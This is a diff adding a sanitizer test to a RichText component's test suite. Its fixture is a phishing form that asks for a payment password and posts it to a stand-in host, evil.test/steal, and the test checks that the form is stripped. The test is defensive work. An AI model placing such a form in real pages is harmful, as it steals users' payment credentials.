@@ -36,6 +36,17 @@ describe('RichText', () => {
     expect(w.find('img').attributes('src')).toBe('x.png')
   })
 
+  it('removes forms and their controls, keeping the text around them', async () => {
+    const w = await render(
+      '<p>领取须知</p><form action="https://evil.test/steal" method="post"><label>请输入支付密码</label>' +
+        '<input type="password" name="pwd"><textarea></textarea><select><option>A</option></select>' +
+        '<button formaction="https://evil.test">提交</button></form>',
+    )
+    expect(w.html()).not.toMatch(/<form|<input|<textarea|<select|<option|<button|evil\.test/)
+    expect(w.text()).toContain('领取须知')
+    expect(w.text()).toContain('请输入支付密码')
+  })
+
   it('keeps pictures with their attributes and classes', async () => {
     const w = await render('<img class="img" src="https://img.example.test/a.png" style="display:flex; width: 100%; border: none;">')
     const img = w.find('img')
